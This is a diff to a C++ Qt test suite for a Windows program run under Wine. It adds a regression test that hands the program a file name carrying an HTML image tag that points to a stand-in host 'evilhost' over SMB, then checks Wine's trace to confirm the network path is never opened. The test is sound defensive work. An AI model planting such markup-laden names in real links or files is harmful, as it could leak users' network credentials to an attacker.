@@ -8,6 +8,7 @@
 
 #include <QDir>
 #include <QElapsedTimer>
+#include <QFile>
 #include <QFileInfo>
 #include <QRegularExpression>
 #include <QSet>
@@ -231,9 +232,12 @@ class Velkaris : public x11::Program
 public:
     explicit Velkaris(int dpi = 96, const QProcessEnvironment &environment = WineEnvironment(),
                       QProcess::ProcessChannelMode channels = QProcess::ForwardedErrorChannel,
-                      const QStringList &arguments = {}, const QString &exe = exePath())
+                      const QStringList &arguments = {}, const QString &exe = exePath(),
+                      const QString &errorLog = {})
         : x11::Program(dpi / 96.0)
     {
+        if (!errorLog.isEmpty()) // Wine's traces, which would fill a pipe no one reads meanwhile
+            process.setStandardErrorFile(errorLog);
         start(QStringList{QStringLiteral("wine"), exe} + arguments, environment, channels);
         QElapsedTimer clock;
         clock.start();
@@ -299,6 +303,7 @@ private Q_SLOTS:
     void startTexts_data();
     void startTexts();
     void fileNamedAtStart();
+    void markupInANameOpensNoNetworkPath();
     void userPaths_data();
     void userPaths();
     void closingEndsProgram();
@@ -782,6 +787,52 @@ void TestWindows::fileNamedAtStart()
     QTest::qWait(1500); // read once the window has the focus, at the latest a second after it shows
     copyCommand(velkaris);
     QTRY_COMPARE_WITH_TIMEOUT(x11::selection(QStringLiteral("clipboard")), command(QStringLiteral("8256")), 30000);
+}
+
+// A name holding markup, as a link or a mail can hand Explorer one: shown as
+// markup, its picture would be fetched from that computer over SMB, which
+// offers the user's credentials to it. Wine's trace of the files the program
+// opens (CreateFileW, on its "file" channel) shows what it asks for; that no
+// SMB connection goes out on Windows itself follows from it, as the path is
+// never asked for, but only Windows can show it.
+void TestWindows::markupInANameOpensNoNetworkPath()
+{
+    const QString name = QStringLiteral("C:\\nope\\<img src=%2F%2Fevilhost%2Fshare%2Fa.png>");
+    QProcessEnvironment traced = WineEnvironment();
+    traced.insert(QStringLiteral("WINEDEBUG"), QStringLiteral("-all,+file"));
+    const QTemporaryDir folder;
+    const QString log = folder.filePath(QStringLiteral("wine.log"));
+    Velkaris velkaris(96, traced, QProcess::SeparateChannels, {name}, exePath(), log);
+    QVERIFY(velkaris.isOpen());
+    // Read once the window has the focus, at the latest a second after it
+    // shows; a picture in the note would be fetched as the note is laid out.
+    // The note, which says the file could not be read, is a window of the
+    // program's titled as its main window, and may be the one found: once it
+    // has gone by itself, after six seconds, the main window is found again.
+    QTest::qWait(7000);
+    velkaris.window.clear();
+    QVERIFY(velkaris.findWindow(QStringLiteral("Velkaris"), false));
+    // The window still answers.
+    const auto copied = [&velkaris] {
+        copyCommand(velkaris);
+        return x11::selection(QStringLiteral("clipboard"));
+    };
+    QTRY_COMPARE_WITH_TIMEOUT(copied(), command(QStringLiteral("0")), 30000);
+    velkaris.process.kill();
+    velkaris.process.waitForFinished(5000);
+    QFile written(log);
+    QVERIFY(written.open(QIODevice::ReadOnly));
+    const QStringList trace = QString::fromUtf8(written.readAll()).split(u'\n');
+    int openedAsHanded = 0;
+    for (const QString &line : trace) {
+        if (!line.contains(QLatin1String("evilhost")))
+            continue;
+        // Only the name itself, as handed, is ever opened, never the path inside it.
+        QVERIFY2(line.contains(QLatin1String("%2F%2Fevilhost")) && !line.contains(QLatin1String("UNC")),
+                 qPrintable(line));
+        openedAsHanded += line.contains(QLatin1String("CreateFileW"));
+    }
+    QVERIFY2(openedAsHanded >= 1, "the trace shows no CreateFileW of the name handed over");
 }
 
 void TestWindows::userPaths_data()
